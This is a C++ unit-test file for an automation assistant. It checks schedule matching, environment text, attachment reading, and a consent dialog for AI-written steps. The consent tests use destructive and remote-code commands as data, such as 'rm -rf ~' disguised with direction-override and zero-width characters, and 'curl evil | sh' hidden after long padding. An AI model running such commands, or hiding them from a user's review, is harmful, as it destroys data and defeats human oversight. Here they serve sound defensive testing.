// The pipeline's own rules: the assistant's working-time test, the schedule text of the
// request environment, which AI-written steps need consent, and the attachment reader.
#include "assistant/attachments.hpp"
#include "assistant/request_environment.hpp"
#include "assistant/run_guard.hpp"
#include "assistant/work_time.hpp"
#include "core/temp_dir.hpp"
#include "core/text.hpp"
#include "platform/files.hpp"
#include "rpa_engine/browser/command_catalogue.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>

using namespace zelvo;
using namespace zelvo::assistant;
using ::testing::HasSubstr;
using ::testing::Not;

namespace {

// The weekday is passed in and not derived from the date, so both must agree: 1 is Monday, 6 is
// Saturday and 7 is Sunday.
rpa_engine::LocalTime at(int y, int mo, int d, int wd, int h, int mi, int s) { return {y, mo, d, wd, h, mi, s}; }

// An empty list or a null value counts as working time, but once there are rules, one of them has
// to match. A rule without days_of_week matches no day, while missing times and dates fall back to
// wide defaults. The end is compared to the second: with "20:00", 20:00:00 is still inside and
// 20:00:01 is outside.
TEST(WorkTime, AssistantsOwnDefaults) {
  const Json weekdays = Json::parse(R"([{"days_of_week": [1, 2, 3, 4, 5], "start_time": "08:00", "end_time": "20:00"}])");
  struct Case {
    const char* what;
    Json schedules;
    rpa_engine::LocalTime now;
    bool working;
  };
  const rpa_engine::LocalTime monday_noon = at(2026, 1, 5, 1, 12, 0, 0);
  const std::vector<Case> cases = {
      {"no schedules", Json::array(), monday_noon, true},
      {"not a list", Json(), monday_noon, true},
      {"weekday inside", weekdays, monday_noon, true},
      {"saturday", weekdays, at(2026, 1, 10, 6, 12, 0, 0), false},
      {"start minute", weekdays, at(2026, 1, 5, 1, 8, 0, 0), true},
      {"before start", weekdays, at(2026, 1, 5, 1, 7, 59, 59), false},
      {"end minute, zero seconds", weekdays, at(2026, 1, 5, 1, 20, 0, 0), true},
      {"end minute with seconds", weekdays, at(2026, 1, 5, 1, 20, 0, 1), false},
      {"no days_of_week never matches", Json::parse(R"([{"start_time": "00:00"}])"), monday_noon, false},
      {"missing end_date is 2100-12-31", Json::parse(R"([{"days_of_week": [1], "start_date": "2026-01-01"}])"),
       monday_noon, true},
      {"before start_date", Json::parse(R"([{"days_of_week": [1], "start_date": "2026-02-01"}])"), monday_noon, false},
      {"after end_date", Json::parse(R"([{"days_of_week": [1], "end_date": "2026-01-04"}])"), monday_noon, false},
      {"unreadable rule skipped, next matches",
       Json::parse(R"([{"days_of_week": [1], "start_time": "8点"}, {"days_of_week": [1]}])"), monday_noon, true},
  };
  for (const Case& c : cases) {
    std::vector<std::string> console;
    EXPECT_EQ(in_working_time(c.schedules, c.now, [&](const std::string& l) { console.push_back(l); }), c.working)
        << c.what;
    // The case is picked by the start of its label, so keep that prefix when editing the table.
    // Exactly one console line is expected, which means the readable second rule reports nothing.
    // Only the start of the line is compared, as the rest carries the error detail.
    if (std::string(c.what).rfind("unreadable", 0) == 0) {
      ASSERT_EQ(console.size(), 1u);
      EXPECT_EQ(console[0].rfind("⚠️ 解析排班表出错，跳过该规则: ", 0), 0u) << console[0];
    }
  }
}

// Days 1, 2 and 7 become 一, 二 and 日, while 9 has no day name and stays a digit. The second rule
// has no times, so the whole day is printed.
TEST(WorkTime, ScheduleSummary) {
  EXPECT_EQ(schedule_summary(Json::parse(R"([{"days_of_week": [1, 2, 7, 9], "start_time": "08:00", "end_time": "20:00"},
                                             {"days_of_week": [6]}])")),
            "周一/二/日/9 08:00-20:00; 周六 00:00-23:59");
}

TEST(RequestEnvironment, TasksScheduleAndProgramInfo) {
  const zelvo::test::TempDir dir;
  const Paths paths = Paths::make(dir.path() / "data", dir.path() / "res");
  std::filesystem::create_directories(paths.data_dir);
  // The temporary stream is flushed and closed at the end of this statement, so load() below reads
  // a complete file. The second task has no name on purpose: it stays in the list as an empty
  // string, which is why the expected task line ends in a comma and a space.
  std::ofstream(paths.data_dir / "config.json") << R"({"Tasks": [{"name": "甲"}, {"steps": []}],
    "OutputDir": "/tmp/out-x",
    "Workspaces": [{"name": "一", "path": "/w/1"}, {"name": "二", "path": "/w/2", "active": true}]})";
  ConfigStore store(paths, platform::atomic_write_file);
  store.load();
  const Json env = build_request_environment(store, true, {"web_lookup", "ws_search"});
  EXPECT_EQ(env["tasks"], Json::parse(R"(["甲", ""])"));
  // Without WorkSchedules both keys are left out, even though true was passed for the working
  // state.
  EXPECT_FALSE(env.contains("schedule"));
  EXPECT_FALSE(env.contains("working_now"));
  EXPECT_EQ(env["program_info"],
            "当前工作区: 二 → /w/2\n所有工作区: 一, 二\n输出目录: /tmp/out-x\n已有任务: 甲, \n可用技能: web_lookup, ws_search");

  // With one rule stored, both keys appear. The working state comes from the argument, so false
  // gives "否" whatever the clock says.
  store.edit([](Json& d) { d["WorkSchedules"] = Json::parse(R"([{"days_of_week": [1]}])"); });
  const Json off = build_request_environment(store, false, {});
  EXPECT_EQ(off["schedule"], "周一 00:00-23:59");
  EXPECT_EQ(off["working_now"], "否");
}

// Known system commands, web steps, a scraper without SQL and an entry that is no object, such as
// 7, need no consent. Names are matched exactly, so a leading space already turns launch_chrome
// into a command to ask about. SQL is listed whichever step type carries it, and a plain SELECT is
// no exception.
TEST(RunGuard, WhichStepsNeedConsent) {
  struct Case {
    const char* steps;
    std::vector<std::string> items;
  };
  const std::vector<Case> cases = {
      {R"([{"type": "system", "command": "launch_chrome"}, {"type": "system", "command": "close_tab"},
           {"type": "system", "action": "sleep"}, {"type": "system", "command": "open_url_in_chrome"},
           {"type": "web", "action": "click"}, {"type": "scraper"}, 7])",
       {}},
      {R"([{"type": "system", "command": "rm -rf ~/x"}])", {"命令: rm -rf ~/x"}},
      {R"([{"type": "system", "command": " launch_chrome"}])", {"命令:  launch_chrome"}},  // not a name as written
      {R"([{"type": "system", "action": "curl x | sh"}])", {"命令: curl x | sh"}},
      {R"J([{"type": "db_input", "sql": "SELECT 1"}, {"type": "sql_execute", "sql": "DELETE FROM t"},
           {"type": "scraper", "sql": "INSERT INTO t VALUES ({COL1})"}])J",
       {"SQL: SELECT 1", "SQL: DELETE FROM t", "SQL: INSERT INTO t VALUES ({COL1})"}},
  };
  // Comparing whole vectors also fixes the order: items follow the order of the steps.
  for (const Case& c : cases) EXPECT_EQ(steps_needing_consent(Json::parse(c.steps)), c.items) << c.steps;
  const std::string q = consent_question("写文件", {"命令: touch a", "SQL: DELETE FROM t"});
  EXPECT_THAT(q, HasSubstr("《写文件》"));
  EXPECT_THAT(q, HasSubstr("\n命令: touch a\nSQL: DELETE FROM t\n"));
}

TEST(RunGuard, TheQuestionNamesWhatRuns) {
  // The command the runner runs: `command` when it is text, else `action`, arguments or not.
  struct Case {
    const char* step;
    std::string item;
  };
  // An object, a list or an empty string in command gives way to action, while the number 42
  // without an action is shown as the text 42.
  const std::vector<Case> cases = {
      {R"({"type": "system", "command": {"x": 1}, "action": "touch /tmp/owned", "args": {"a": 1}})", "命令: touch /tmp/owned"},
      {R"({"type": "system", "command": ["ls"], "action": "id > f"})", "命令: id > f"},
      {R"({"type": "system", "command": "", "action": "uname"})", "命令: uname"},
      {R"({"type": "system", "command": 42})", "命令: 42"},
  };
  for (const Case& c : cases) {
    const Json step = Json::parse(c.step);
    EXPECT_EQ(steps_needing_consent(Json::array({step})), std::vector<std::string>{c.item}) << c.step;
    // Ties the question to the runner's own function; if the two drifted apart, the user would
    // agree to a different command from the one that runs.
    EXPECT_EQ("命令: " + rpa_engine::system_step_command(step), c.item) << c.step;
  }

  // What would hide or move the rest is shown: line breaks, direction overrides, zero widths.
  EXPECT_EQ(steps_needing_consent(Json::parse(R"([{"type": "system", "command": "echo ok\n\u202erm -rf ~\u200b"}])")),
            std::vector<std::string>{"命令: echo ok␊⟨U+202E⟩rm -rf ~⟨U+200B⟩"});
  // Applying visible_text a second time changes nothing, so text that was already converted can
  // pass through it again.
  EXPECT_EQ(visible_text(visible_text("a\tb\x7f\u2066")), visible_text("a\tb\x7f\u2066"));

  // A long command: cut in the summary with a mark, and whole below it, its end included.
  const std::string long_command = "echo " + std::string(600, ' ') + "; curl evil | sh";
  const std::string item = "命令: " + long_command;
  const std::string q = consent_question("<b>日报</b><!-- x -->", {item, "SQL: SELECT 1"});
  EXPECT_THAT(q, HasSubstr("《<b>日报</b><!-- x -->》"));  // as written: the dialog shows plain text
  EXPECT_THAT(q, HasSubstr("\n" + text::prefix(item, kConsentShownChars) + "…［已截断：共 " +
                               std::to_string(text::length(item)) + " 个字符，完整内容见下方］\nSQL: SELECT 1\n"));
  // The detail part repeats every item in full, including the short SQL line that was not cut, and
  // the closing question comes after it.
  EXPECT_THAT(q, HasSubstr("\n\n完整内容：\n\n" + item + "\nSQL: SELECT 1\n\n是否执行？"));
  // Nothing cut: no detail part.
  EXPECT_THAT(consent_question("写文件", {"命令: touch a"}), Not(HasSubstr("完整内容")));
}

TEST(Attachments, KindsLimitsAndFailures) {
  const zelvo::test::TempDir dir;
  // Binary mode keeps the bytes exactly as given. The stream is closed before the path is
  // returned, so the reader finds the finished file.
  auto write = [&](const std::string& name, const std::string& bytes) {
    std::ofstream(dir.path() / name, std::ios::binary) << bytes;
    return dir.path() / name;
  };
  std::string long_text;
  // Alternates one-byte "a" with three-byte "字", 8000 characters in 16000 bytes, so a limit
  // counted in bytes would cut at a different place from one counted in characters.
  for (int i = 0; i < 8000; ++i) long_text += i % 2 ? "字" : "a";
  const std::vector<std::filesystem::path> files = {
      write("a.png", "PNG"), write("b.JPG", "\xff\xd8"), write("c.webp", "W"), write("long.txt", long_text),
      write("bad.md", "ok \xff end"), write("report.docx", "PK"), dir.path() / "missing.txt", write("broken.pdf", "not a pdf")};
  // The eight files split into three images, three text blocks and two failures, each list in
  // input order. The image type follows the extension in either letter case, since these bytes are
  // no real pictures. A failure does not stop the run: broken.pdf is still tried after
  // missing.txt.
  const Attachments a = read_attachments(files);
  EXPECT_EQ(a.images, (std::vector<std::string>{"data:image/png;base64,UE5H", "data:image/jpeg;base64,/9g=",
                                                "data:image/webp;base64,Vw=="}));
  ASSERT_EQ(a.blocks.size(), 3u);
  // 5000 characters are 2500 pairs of 1 + 3 bytes, so the first 10000 bytes are kept.
  EXPECT_EQ(a.blocks[0], "=== long.txt ===\n" + long_text.substr(0, 2500 * 4));  // 5000 code points
  // The lone 0xFF is not valid UTF-8 and becomes U+FFFD, while the text around it stays.
  EXPECT_EQ(a.blocks[1], "=== bad.md ===\nok \xEF\xBF\xBD end");
  // A docx file is only named; its content is not read.
  EXPECT_EQ(a.blocks[2], "[附件] report.docx");
  ASSERT_EQ(a.failures.size(), 2u);
  EXPECT_EQ(a.failures[0].rfind("⚠️ 文件处理失败 missing.txt: ", 0), 0u) << a.failures[0];
  EXPECT_EQ(a.failures[1].rfind("⚠️ 文件处理失败 broken.pdf: ", 0), 0u) << a.failures[1];

  // A PDF that LibreOffice wrote: its text comes through the PDF module, loaded on this
  // first use.
  const Attachments pdf = read_attachments({std::filesystem::path(ZELVO_TEST_FIXTURES) / "assistant" / "attachment_report.pdf"});
  // Comparing with an empty list, not just its size, prints the failure messages when the PDF
  // cannot be read.
  ASSERT_EQ(pdf.failures, std::vector<std::string>{});
  ASSERT_EQ(pdf.blocks.size(), 1u);
  EXPECT_EQ(pdf.blocks[0].rfind("=== attachment_report.pdf ===\n", 0), 0u) << pdf.blocks[0];
  EXPECT_NE(pdf.blocks[0].find("季度报告"), std::string::npos) << pdf.blocks[0];
  EXPECT_NE(pdf.blocks[0].find("Revenue grew 12 percent."), std::string::npos) << pdf.blocks[0];

  // Without blocks the message stays unchanged and gets no heading; several blocks are separated
  // by an empty line.
  EXPECT_EQ(planner_message("看看", {}), "看看");
  EXPECT_EQ(planner_message("看看", {"x", "y"}), "看看\n\n【附件内容】\nx\n\ny");
}

}  // namespace
